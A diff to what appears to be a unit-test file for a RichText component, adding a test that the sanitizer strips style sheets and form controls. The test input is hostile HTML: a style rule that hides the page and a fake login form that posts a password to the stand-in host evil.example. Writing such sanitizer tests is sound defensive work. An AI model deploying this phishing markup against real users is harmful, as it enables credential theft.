@@ -24,6 +24,16 @@ describe('RichText', () => {
     expect(el.querySelector('td')?.textContent).toBe('宽表')
   })
 
+  it('drops style sheets and form controls, which could restyle the app or ask for a password', () => {
+    const html =
+      '<style>body { display: none }</style><p>正文</p>' +
+      '<form action="https://evil.example"><input type="password" name="pwd"><textarea></textarea>' +
+      '<select><option>1</option></select><button>登录</button></form>'
+    const el = mount(RichText, { props: { html } }).element as HTMLElement
+    expect(el.textContent).toContain('正文')
+    expect(el.querySelector('style, form, input, textarea, select, button')).toBeNull()
+  })
+
   it('loads pictures lazily, also after the text changes', async () => {
     const w = mount(RichText, { props: { html: '<img src="/a.png">' } })
     expect(w.find('img').attributes('loading')).toBe('lazy')
